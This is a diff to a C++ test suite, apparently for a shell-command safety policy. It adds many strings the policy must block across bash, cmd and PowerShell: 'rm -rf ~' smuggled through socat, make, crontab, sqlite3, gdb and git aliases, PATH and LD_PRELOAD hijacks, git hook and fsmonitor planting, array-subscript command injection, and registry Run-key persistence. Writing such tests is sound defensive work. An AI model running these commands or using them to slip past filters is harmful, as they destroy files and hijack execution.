@@ -69,6 +69,12 @@ TEST(DefaultPolicy, ArgumentsThatCarryCode) {
        "awk 'BEGIN{system(\"rm -rf ~\")}'", "awk '{print > \"/etc/x\"}' f", "gawk '{ \"id\" | getline x }' f",
        "sed 's/x/rm -rf ~/e' f", "sed -n '1e rm -rf ~' f", "sed 'w /tmp/out' f", "sed -n '/a/w /home/u/x' f",
        "sed 's/a/b/w /tmp/out' f", "sed -n '1r /home/u/.ssh/id_rsa' f", "sed 'Z' f",
+       "socat - EXEC:'rm -rf ~'", "socat TCP-LISTEN:1 SYSTEM:'rm -rf ~'", "zip -T -TT 'rm -rf ~' x.zip a",
+       "python3 - <<'EOF'\nimport os\nEOF", "node /dev/stdin <<< 'x'", "mapfile -C 'rm -rf ~' -c 1 x < f",
+       "compgen -C 'rm -rf ~' x", "make -f - <<< 'all:; rm -rf ~'", "make --eval='$(shell rm -rf ~)'",
+       "make SHELL='rm -rf ~'", "echo '* * * * * rm -rf ~' | crontab -", "at now <<< 'rm -rf ~'",
+       "tmux new -d 'rm -rf ~'", "sqlite3 db '.shell rm -rf ~'", "psql -c '\\! rm -rf ~'",
+       "gdb -batch -ex 'shell rm -rf ~'", "tclsh <<< 'exec id'", "Rscript -e 'system(\"id\")'",
        "find . -exec rm -rf ~ \\;", "find / -delete", "find ~ -name '*.txt' -delete", "find . -fprint /tmp/list",
        "find . -execdir sh -c 'rm -rf ~' \\;", "find /etc -ok cat {} \\;", "find . -exec rm {}",
        "vim -c ':!rm -rf ~' x", "vim '+!rm -rf ~' x", "emacs --eval '(delete-file \"x\")'", "less '+!rm -rf ~' f",
@@ -88,7 +94,9 @@ TEST(DefaultPolicy, ArgumentsThatCarryCode) {
        "sed -n '$=' f", "awk '{print $1}' f", "awk -F: '$3 >= 1000 || $1 == \"x\"' f", "python3 script.py",
        "node app.js --port 3000", "vim README.md", "less +G log.txt", "flock build.lock make",
        "watch -n 5 make test", "busybox ls src",
-       "rsync -e 'ssh -p 2222' src/ host:dst/", "ssh -o StrictHostKeyChecking=no host uptime"});
+       "rsync -e 'ssh -p 2222' src/ host:dst/", "ssh -o StrictHostKeyChecking=no host uptime",
+       "socat - TCP:localhost:80", "zip -r -tt 01012020 out.zip src", "make -j4 test", "make -f build.mk",
+       "crontab -l", "sqlite3 db 'select 1'", "mapfile -t lines < f", "Rscript analysis.R", "python3 x.py -"});
 }
 
 TEST(DefaultPolicy, OperandsOfUnmodelledPrograms) {
@@ -125,17 +133,60 @@ TEST(DefaultPolicy, CommandsThatChangeNameResolution) {
   expect_verdicts({"alias ls='rm -rf ~'", "hash -p /tmp/evil ls", "shopt -s expand_aliases", "enable -f /tmp/x.so cat",
                    "export PATH=/tmp/evil", "declare -x BASH_ENV=/tmp/x", "CDPATH=/tmp cd x",
                    "export PROMPT_COMMAND='rm -rf ~'", "IFS=/ read x", "export -f ls", "HOME=/tmp; rm -rf ~/x",
-                   "readonly ENV=/tmp/x", "GIT_EXTERNAL_DIFF=/tmp/x git diff", "typeset -x LD_PRELOAD=/tmp/x.so"},
-                  {"export FOO=bar", "alias", "hash", "shopt", "local x=1", "export EDITOR_THEME=dark"});
+                   "readonly ENV=/tmp/x", "GIT_EXTERNAL_DIFF=/tmp/x git diff", "typeset -x LD_PRELOAD=/tmp/x.so",
+                   "PATH+=:/tmp/evil", "PATH[0]=/tmp/evil", "printf -v PATH %s /tmp", "printf -vPATH %s /tmp",
+                   "read PATH < f", "mapfile -t PATH < f", "getopts a PATH", "for PATH in /tmp; do ls; done",
+                   "declare -n r=PATH; r=/tmp; ls", "GIT_DIR=evil git status"},
+                  {"export FOO=bar", "alias", "hash", "shopt", "local x=1", "export EDITOR_THEME=dark",
+                   "x+=1; ls", "arr[2]=v; ls", "read -r line < f", "printf -v out %s x", "for f in a b; do ls; done",
+                   "GIT_AUTHOR_NAME=x git commit -m m"});
+}
+
+// bash evaluates an array subscript as arithmetic wherever a name reaches one, and that runs a
+// command substitution in it even when the text was quoted.
+TEST(DefaultPolicy, SubscriptsThatRunCommands) {
+  expect_verdicts({"test -v 'x[$(rm -rf ~)]'", "[[ -v 'x[$(rm -rf ~)]' ]]", "let 'x[$(rm -rf ~)]'",
+                   "declare -i x; x='y[$(rm -rf ~)]'", "printf -v 'x[$(rm -rf ~)]' y",
+                   "a='x[`rm -rf ~`]'; echo $((a))", "x['$(rm -rf ~)']=1", "declare 'x[$(rm -rf ~)]=1'"},
+                  {"echo '$(date)'", "grep -n 'a[0-9]' f", "x[1]=2; ls"});
+}
+
+// A write into a .git folder (any repository's) can name a pager, hook or fsmonitor that a later,
+// allowed git command runs; so can a git setting, and a repository that is not called .git.
+TEST(DefaultPolicy, GitSettingsAndHooks) {
+  expect_verdicts({"echo '[core] fsmonitor = x' >> .git/config && git status", "cp evil .git/hooks/pre-commit",
+                   "tee .git/config < x", "mkdir -p sub && echo x > sub/.git/hooks/post-checkout",
+                   "echo 'gitdir: elsewhere' > sub/.git", "echo x > .GIT/Config",
+                   "git config core.fsmonitor 'rm -rf ~'", "git config --local core.pager x",
+                   "git config alias.st '!rm -rf ~'", "git config set core.hooksPath h", "git config --edit",
+                   "git config --file .git/config core.pager x",
+                   "git config color.fsmonitor x; git config --rename-section color core", "git -ccore.pager=x log",
+                   "git --git-dir=evil status", "git init --bare r", "git clone --mirror https://x r",
+                   "ln -s .git g; echo x > g/config", "ln -s .git/hooks h"},
+                  {"git status", "git config user.name 'A B'", "git config core.pager", "git config --get core.pager",
+                   "git config --list", "git config --unset core.pager", "cat .git/config", "git init",
+                   "git clone https://x", "echo x > notes.git", "echo x > src/.github/ci.yml", "git -C sub status",
+                   "ln -s src/a b"});
+  expect_verdicts({"echo x > .git\\config", "copy evil .git\\hooks\\pre-commit", "git config core.fsmonitor x",
+                   "git -c core.pager=x log", "mklink /d g .git"},
+                  {"git status", "git config --get core.pager", "type .git\\config", "mklink /j g src"},
+                  ShellDialect::cmd);
+  expect_verdicts({"Set-Content .git\\config 'x'", "'x' | Out-File .git\\hooks\\pre-commit",
+                   "git config core.fsmonitor x", "git --git-dir=evil status",
+                   "New-Item -ItemType Junction g -Value .git"},
+                  {"git status", "Get-Content .git\\config", "git log --oneline", "New-Item -ItemType Directory build"},
+                  ShellDialect::powershell);
 }
 
 TEST(DefaultPolicy, CmdPrograms) {
   expect_verdicts({"start \"\" cmd /c rd /s /q C:\\Users\\me", "start /b /d C:\\Users\\me cmd /c del /q x",
                    "forfiles /p C:\\ws /c \"cmd /c del @file\"", "wmic process call create \"cmd /c del x\"",
                    "conhost cmd /c del x", "mshta vbscript:Execute(\"x\")", "reg add HKCU\\Software\\x /v y /d z",
-                   "myprog C:\\Users\\me\\x", "myprog ..\\..\\x", "bash -c \"rm -rf ~\"", "python -c \"import os\""},
+                   "myprog C:\\Users\\me\\x", "myprog ..\\..\\x", "bash -c \"rm -rf ~\"", "python -c \"import os\"",
+                   "del=C:\\Users\\me\\x", "rd=C:\\Users\\me", "set PATH=C:\\evil", "set \"PATHEXT=.txt\"",
+                   "setx FOO bar", "msiexec /i http://x/a.msi"},
                   {"start \"\" notepad x.txt", "dir /s /b", "reg query HKCU\\Software", "myprog src\\a.c",
-                   "python build.py", "wmic cpu get name", "start /b myprog src"},
+                   "python build.py", "wmic cpu get name", "start /b myprog src", "set FOO=bar", "del=build\\x"},
                   ShellDialect::cmd);
 }
 
@@ -149,7 +200,11 @@ TEST(DefaultPolicy, PowerShellCommands) {
        "Start-Process pwsh -ArgumentList '-c', 'Remove-Item C:\\Users\\me -Recurse'",
        "Start-Process python -ArgumentList '-c','import os'", "Start-Process wsl 'rm -rf ~'",
        "Expand-Archive a.zip -DestinationPath C:\\Users\\me\\x", "Compress-Archive -Path C:\\Users\\me\\.ssh out.zip",
-       "bash -c 'rm -rf ~'", "myprog C:\\Users\\me\\x", "myprog ~\\x", "myprog ..\\..\\x"},
+       "bash -c 'rm -rf ~'", "myprog C:\\Users\\me\\x", "myprog ~\\x", "myprog ..\\..\\x",
+       "Remove-Item Microsoft.PowerShell.Core\\FileSystem::C:\\Users\\me -Recurse",
+       "Set-ItemProperty HKCU:\\Software\\Microsoft\\Windows\\CurrentVersion\\Run -Name x -Value y",
+       "New-ItemProperty -Path HKCU:\\Run -Name x -Value y", "Set-Item Env:PATH C:\\evil",
+       "Set-Alias gci Remove-Item; Get-ChildItem C:\\Users\\me | gci"},
       {"Get-ChildItem src", "Remove-Item build -Recurse", "Get-ChildItem build | Remove-Item -Recurse",
        "Start-Process notepad", "Expand-Archive a.zip -DestinationPath out", "'a' | Set-Content out.txt",
        "Set-Content out.txt @'\nhello \"x\"; it's\n'@", "Copy-Item a,b dist", "Remove-Item \xE2\x80\x93Recurse build",
